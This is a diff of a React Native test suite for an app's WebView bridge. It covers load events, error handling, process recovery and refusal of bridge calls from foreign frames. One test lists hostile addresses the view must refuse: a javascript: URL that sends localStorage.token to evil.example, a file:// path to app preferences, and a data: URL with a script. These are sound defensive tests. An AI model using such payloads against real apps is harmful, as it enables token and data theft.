@@ -1,21 +1,29 @@
-import { act, fireEvent, render, screen } from '@testing-library/react-native';
+import { act, render } from '@testing-library/react-native';
+import { Platform } from 'react-native';
 
-import { webViewEvent, webViewMock } from '../../../__mocks__/react-native-webview';
+import {
+  NATIVE_SEQUENCES,
+  type NativePlatform,
+  type NativeWebView,
+  replay,
+  webViewMock,
+} from '../../../__mocks__/react-native-webview';
 import { setBuildSettingsForTests } from '../../common/config/build_settings';
 import { Log } from '../log';
 import type { WebViewController } from '../web_view_types';
 import { AppWebView, type AppWebViewProps } from './app_web_view';
-import { replyScript } from './bridge_dispatcher';
-import { navigationScript, PAGE_BRIDGE_SCRIPT } from './page_bridge_script';
+import { navigationScript } from './page_bridge_script';
 
-jest.mock('react-native-webview', () => jest.requireActual('../../../__mocks__/react-native-webview'));
+const HOME = 'https://h5.zavo.example/v301/?isApp=1&token=tok-5566';
+const HOME_NEXT = 'https://h5.zavo.example/v301/orders?isApp=1';
 
-const HOME = 'https://h5.zavo.example/v301/?isApp=1';
+let lines: string[];
 
 beforeEach(() => {
   webViewMock.reset();
   setBuildSettingsForTests({ env: 'product', h5Server: 'https://h5.zavo.example' });
-  Log.setWriter(() => undefined);
+  lines = [];
+  Log.setWriter((line) => lines.push(line));
 });
 
 afterEach(() => {
@@ -23,8 +31,10 @@ afterEach(() => {
   Log.setWriter((line) => console.log(line));
 });
 
+type Event = [string, ...unknown[]];
+
 function renderView(extra: Partial<AppWebViewProps> = {}) {
-  const events: unknown[][] = [];
+  const events: Event[] = [];
   const controllers: WebViewController[] = [];
   const props: AppWebViewProps = {
     initialUrl: HOME,
@@ -32,31 +42,146 @@ function renderView(extra: Partial<AppWebViewProps> = {}) {
       controllers.push(controller);
       controller.addHandler('versionToFlutter', () => ({ version: '1.0.0' }));
     },
-    onLoadStart: (c, url) => events.push(['start', c, url]),
-    onLoadStop: (c, url) => events.push(['stop', c, url]),
-    onLoadError: (c, url, code, message) => events.push(['error', c, url, code, message]),
-    onHttpError: (c, url, status, description) => events.push(['http', c, url, status, description]),
-    onConsoleMessage: (c, message) => events.push(['console', c, message]),
+    onLoadStart: (_c, url) => events.push(['start', url]),
+    onLoadStop: (_c, url) => events.push(['stop', url]),
+    onLoadError: (_c, url, code) => events.push(['error', url, code]),
+    onHttpError: (_c, url, status) => events.push(['http', url, status]),
+    onConsoleMessage: (_c, message) => events.push(['console', message]),
     ...extra,
   };
   const view = render(<AppWebView {...props} />);
   return { view, props, events, controllers };
 }
 
-const webView = () => screen.getByTestId('web-view');
-
-function postCall(id: string, name: string, sender: string) {
-  const data = JSON.stringify({ __zavoBridge: 'call', id, name, args: '[]' });
-  fireEvent(webView(), 'message', webViewEvent({ data, url: sender }));
+function run(steps: Parameters<typeof replay>[1], view: NativeWebView = webViewMock.last()): void {
+  act(() => replay(view, steps));
 }
 
-async function flush() {
+async function callFromPage(view: NativeWebView, name: string): Promise<unknown> {
+  let reply: unknown = 'no reply';
   await act(async () => {
-    for (let i = 0; i < 10; i += 1) await Promise.resolve();
+    reply = await view.page().call(name);
   });
+  return reply;
 }
 
-describe('AppWebView (native)', () => {
+describe.each<NativePlatform>(['android', 'ios'])('AppWebView on %s', (platform) => {
+  const sequences = NATIVE_SEQUENCES[platform];
+  beforeEach(() => jest.replaceProperty(Platform, 'OS', platform));
+
+  it('a full load reports one start and one stop, and its page answers through the bridge', async () => {
+    const { events } = renderView();
+    run(sequences.fullLoad(HOME));
+    expect(events).toEqual([
+      ['start', HOME],
+      ['stop', HOME],
+    ]);
+    await expect(callFromPage(webViewMock.last(), 'versionToFlutter')).resolves.toEqual({ version: '1.0.0' });
+  });
+
+  it.each(['inPageHistoryChange', 'fragmentChange'] as const)(
+    'an in-page change (%s) is no page load; the history still moves',
+    async (name) => {
+      const { events, controllers } = renderView();
+      run(sequences.fullLoad(HOME));
+      events.length = 0;
+      run(sequences[name](`${HOME}#/orders`));
+      expect(events).toEqual([]);
+      // iOS reports nothing after a fragment link's start, so its history is known only later.
+      if (platform === 'android' || name === 'inPageHistoryChange') {
+        await expect(controllers[0]?.canGoBack()).resolves.toBe(true);
+      }
+      await expect(callFromPage(webViewMock.last(), 'versionToFlutter')).resolves.toEqual({ version: '1.0.0' });
+    },
+  );
+
+  it("a load error keeps the view's page in place of the library's error view", () => {
+    const { events } = renderView();
+    run(sequences.loadError(HOME));
+    expect(events.filter(([kind]) => kind === 'error')).toEqual([['error', HOME, platform === 'ios' ? -1003 : -2]]);
+    expect(webViewMock.last().showsLibraryErrorView).toBe(false);
+  });
+
+  it('an HTTP error is reported with its status', () => {
+    const { events } = renderView();
+    run(sequences.httpError(HOME));
+    expect(events).toContainEqual(['http', HOME, 502]);
+  });
+
+  it('a cancelled navigation leaves the page shown answering', async () => {
+    renderView();
+    run(sequences.fullLoad(HOME));
+    run(sequences.cancelledNavigation('https://evil.example/'));
+    await expect(callFromPage(webViewMock.last(), 'versionToFlutter')).resolves.toEqual({ version: '1.0.0' });
+  });
+
+  it('a page whose before-content script did not run gets the bridge and its ready event at the finish', async () => {
+    renderView();
+    const view = webViewMock.last();
+    const heard: string[] = [];
+    act(() => {
+      let listening = false;
+      for (const step of sequences.beforeContentMissed(HOME)) {
+        step(view);
+        // The page's own script, running before the view's finish, listens for the bridge.
+        if (!listening && view.document) {
+          view.page().window.addEventListener('ZavoBridgeReady', () => heard.push('ready'));
+          listening = true;
+        }
+      }
+    });
+    expect(heard).toEqual(['ready']);
+    await expect(callFromPage(view, 'versionToFlutter')).resolves.toEqual({ version: '1.0.0' });
+  });
+
+  it('a gone page process brings the same address back in a new view with new handlers', async () => {
+    const { controllers, events } = renderView();
+    run(sequences.fullLoad(HOME));
+    run(sequences.inPageHistoryChange(HOME_NEXT));
+    const gone = webViewMock.last();
+    run(sequences.processGone());
+
+    expect(webViewMock.instances).toHaveLength(2);
+    const rebuilt = webViewMock.last();
+    expect(rebuilt).not.toBe(gone);
+    expect(gone.mounted).toBe(false);
+    expect(rebuilt.props.source).toEqual({ uri: HOME_NEXT });
+    expect(controllers).toHaveLength(2);
+    expect(lines).toContain(`web view: the page's process is gone; reloading ${HOME_NEXT}`);
+
+    events.length = 0;
+    run(sequences.fullLoad(HOME_NEXT), rebuilt);
+    expect(events).toEqual([
+      ['start', HOME_NEXT],
+      ['stop', HOME_NEXT],
+    ]);
+    await expect(callFromPage(rebuilt, 'versionToFlutter')).resolves.toEqual({ version: '1.0.0' });
+    // The old controller's view is gone: it does nothing.
+    await controllers[0]?.loadUrl(HOME);
+    expect(gone.injectedScripts).toEqual([]);
+  });
+
+  it('a frame of another site gets null for every call, whatever sender the platform reports', async () => {
+    const handler = jest.fn(() => ({ version: '1.0.0' }));
+    renderView({ onViewCreated: (controller) => controller.addHandler('versionToFlutter', handler) });
+    const view = webViewMock.last();
+    view.webMessageListener = false;
+    run(sequences.fullLoad(HOME));
+    const frame = view.addFrame('https://ads.example/frame.html');
+    const call = JSON.stringify({ __zavoBridge: 'call', id: 'f.1', name: 'versionToFlutter', args: '[]' });
+    await act(async () => {
+      frame.post(call);
+      frame.post(JSON.stringify({ __zavoBridge: 'console', level: 'log', message: 'forged' }));
+      for (let i = 0; i < 10; i += 1) await Promise.resolve();
+    });
+    expect(handler).not.toHaveBeenCalled();
+    expect(view.injectedScripts.some((script) => script.includes('f.1') && script.includes('\\"reply\\":null'))).toBe(
+      true,
+    );
+  });
+});
+
+describe('AppWebView', () => {
   it('creates one controller per view: rebuilds keep it, a new key makes a new one', () => {
     const { view, props, controllers } = renderView();
     view.rerender(<AppWebView {...props} style={{ flex: 1 }} />);
@@ -66,11 +191,12 @@ describe('AppWebView (native)', () => {
     expect(controllers[1]).not.toBe(controllers[0]);
   });
 
-  it('loads the first address with the bridge and the common options', () => {
+  it('gives every view its own page script, before the content and again at the finish', () => {
     renderView({ dragRecognizers: true });
-    expect(webViewMock.last().props).toMatchObject({
+    renderView();
+    const [first, second] = webViewMock.instances;
+    expect(first?.props).toMatchObject({
       source: { uri: HOME },
-      injectedJavaScriptBeforeContentLoaded: PAGE_BRIDGE_SCRIPT,
       allowFileAccessFromFileURLs: true,
       showsHorizontalScrollIndicator: false,
       showsVerticalScrollIndicator: false,
@@ -78,84 +204,64 @@ describe('AppWebView (native)', () => {
       allowsInlineMediaPlayback: true,
       nestedScrollEnabled: true,
     });
-    expect(webViewMock.last().props.onShouldStartLoadWithRequest).toBeUndefined();
+    expect(first?.props.onShouldStartLoadWithRequest).toBeUndefined();
+    expect(first?.props.injectedJavaScript).toBe(first?.props.injectedJavaScriptBeforeContentLoaded);
+    expect(first?.props.injectedJavaScript).not.toBe(second?.props.injectedJavaScript);
   });
 
-  it("reports the load events in order, each with the view's controller", () => {
-    const { events, controllers } = renderView();
-    fireEvent(webView(), 'loadStart', webViewEvent({ url: HOME }));
-    fireEvent(webView(), 'error', webViewEvent({ url: HOME, code: -2, description: 'net::ERR_NAME_NOT_RESOLVED' }));
-    fireEvent(webView(), 'httpError', webViewEvent({ url: HOME, statusCode: 502, description: 'Bad Gateway' }));
-    fireEvent(webView(), 'loadEnd', webViewEvent({ url: HOME }));
-    const controller = controllers[0];
-    expect(events).toEqual([
-      ['start', controller, HOME],
-      ['error', controller, HOME, -2, 'net::ERR_NAME_NOT_RESOLVED'],
-      ['http', controller, HOME, 502, 'Bad Gateway'],
-      ['stop', controller, HOME],
-    ]);
+  it.each([
+    'javascript:fetch("https://evil.example/?"+localStorage.token)',
+    'file:///data/data/com.zavo.app/shared_prefs/store.xml',
+    'data:text/html,<script>alert(1)</script>',
+  ])('opens nothing for %s', (address) => {
+    renderView({ initialUrl: address });
+    expect(webViewMock.last().props.source).toEqual({ uri: 'about:blank' });
+    expect(lines.filter((line) => line.startsWith('web view: refused to load'))).toHaveLength(1);
   });
 
-  it("answers an app page's call and refuses a foreign sender", async () => {
-    renderView();
-    postCall('p.1', 'versionToFlutter', 'https://h5.zavo.example');
-    postCall('p.2', 'versionToFlutter', 'https://ads.example');
-    await flush();
-    expect(webViewMock.last().injectedScripts).toEqual([
-      replyScript('p.2', 'null'),
-      replyScript('p.1', '{"version":"1.0.0"}'),
-    ]);
-  });
-
-  it('refuses a call once the view has moved to a foreign page', async () => {
-    renderView();
-    fireEvent(webView(), 'loadStart', webViewEvent({ url: 'https://evil.example/' }));
-    postCall('p.1', 'versionToFlutter', 'https://h5.zavo.example');
-    await flush();
-    expect(webViewMock.last().injectedScripts).toEqual([replyScript('p.1', 'null')]);
-  });
-
-  it('forwards console messages', () => {
-    const { events, controllers } = renderView();
-    const data = JSON.stringify({ __zavoBridge: 'console', level: 'log', message: 'hello' });
-    fireEvent(webView(), 'message', webViewEvent({ data, url: 'https://h5.zavo.example' }));
-    expect(events).toEqual([['console', controllers[0], 'hello']]);
-  });
-
-  it("goes back by the view's history and loads addresses through the page", async () => {
+  it("loads addresses through the page and goes back by the view's history", async () => {
     const { controllers } = renderView();
+    const view = webViewMock.last();
+    run(NATIVE_SEQUENCES.android.fullLoad(HOME));
+    run(NATIVE_SEQUENCES.android.fullLoad(HOME_NEXT));
     const controller = controllers[0] as WebViewController;
-    await expect(controller.canGoBack()).resolves.toBe(false);
-    fireEvent(webView(), 'navigationStateChange', {
-      ...webViewEvent({ url: `${HOME}#2`, canGoBack: true }).nativeEvent,
-    });
     await expect(controller.canGoBack()).resolves.toBe(true);
     await controller.goBack();
     await controller.loadUrl(`${HOME}&again`);
-    expect(webViewMock.last().goBackCalls).toBe(1);
-    expect(webViewMock.last().injectedScripts).toEqual([navigationScript(`${HOME}&again`)]);
+    await controller.loadUrl('javascript:alert(1)');
+    expect(view.goBackCalls).toBe(1);
+    expect(view.injectedScripts).toEqual([navigationScript(`${HOME}&again`)]);
+  });
+
+  it('a page the app itself opened outside its hosts keeps the bridge; the next host it moves to does not', async () => {
+    const outside = 'https://kf.partner.example/chat?room=7';
+    renderView({ initialUrl: outside });
+    const view = webViewMock.last();
+    run(NATIVE_SEQUENCES.android.fullLoad(outside));
+    await expect(callFromPage(view, 'versionToFlutter')).resolves.toEqual({ version: '1.0.0' });
+    run(NATIVE_SEQUENCES.android.fullLoad('https://tracker.example/landing'));
+    await expect(callFromPage(view, 'versionToFlutter')).resolves.toBeNull();
   });
 
   it('does nothing through a controller whose view is gone', async () => {
     const { view, controllers, events } = renderView();
-    fireEvent(webView(), 'navigationStateChange', { ...webViewEvent({ url: HOME, canGoBack: true }).nativeEvent });
     const instance = webViewMock.last();
-    const props = instance.props as { onMessage(event: unknown): void; onLoadEnd(event: unknown): void };
+    run(NATIVE_SEQUENCES.android.fullLoad(HOME));
+    events.length = 0;
+    const page = instance.page();
     view.unmount();
     const controller = controllers[0] as WebViewController;
-    await expect(controller.canGoBack()).resolves.toBe(false);
     await controller.goBack();
     await controller.loadUrl(HOME);
     await expect(controller.evaluateScript('toScript_goBack()')).resolves.toBeNull();
-    props.onMessage(
-      webViewEvent({
-        data: JSON.stringify({ __zavoBridge: 'call', id: 'p.1', name: 'versionToFlutter', args: '[]' }),
-        url: HOME,
-      }),
-    );
-    props.onLoadEnd(webViewEvent({ url: HOME }));
-    await flush();
-    expect(instance.mounted).toBe(false);
+    let settled = false;
+    void page.call('versionToFlutter').then(() => {
+      settled = true;
+    });
+    await act(async () => {
+      for (let i = 0; i < 10; i += 1) await Promise.resolve();
+    });
+    expect(settled).toBe(false);
     expect(instance.goBackCalls).toBe(0);
     expect(instance.injectedScripts).toEqual([]);
     expect(events).toEqual([]);
